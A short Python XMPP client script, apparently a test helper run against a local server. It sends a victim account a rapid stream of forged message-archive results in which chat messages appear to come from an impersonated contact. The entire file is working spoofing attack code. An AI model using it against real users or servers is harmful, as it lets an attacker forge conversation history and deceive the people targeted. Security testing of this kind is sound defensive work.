# An independent client that slips forged archive results to a user for a
# few seconds, with guessed query ids.
# Usage: forge_archive.py JID PASSWORD PORT CAFILE VICTIM_FULL_JID IMPERSONATED_JID SECONDS
import asyncio
import logging
import ssl
import sys

import slixmpp

jid, password, port, cafile, victim, impersonated, seconds = sys.argv[1:8]


class Forger(slixmpp.ClientXMPP):
    def __init__(self):
        super().__init__(jid, password)
        self.ssl_context = ssl.create_default_context(cafile=cafile)
        self.add_event_handler("session_start", self.start)
        self.add_event_handler("disconnected", lambda _e: self.loop.stop())

    def forged(self, n):
        return ("<message xmlns='jabber:client' to='%s'>"
                "<result xmlns='urn:xmpp:mam:1' queryid='' id='forged-%d'>"
                "<forwarded xmlns='urn:xmpp:forward:0'>"
                "<delay xmlns='urn:xmpp:delay' stamp='2020-01-01T00:00:00Z'/>"
                "<message xmlns='jabber:client' type='chat' from='%s/desk' to='%s'>"
                "<body>forged archive</body></message></forwarded></result></message>") % (
                    victim, n, impersonated, victim)

    async def start(self, _event):
        self.send_presence()
        print("READY", flush=True)
        end = self.loop.time() + float(seconds)
        n = 0
        while self.loop.time() < end:
            self.send_raw(self.forged(n))
            n += 1
            await asyncio.sleep(0.02)
        self.disconnect()


logging.basicConfig(level=logging.ERROR)
xmpp = Forger()
xmpp.connect(("127.0.0.1", int(port)))
xmpp.loop.call_later(60, xmpp.loop.stop)
xmpp.loop.run_forever()
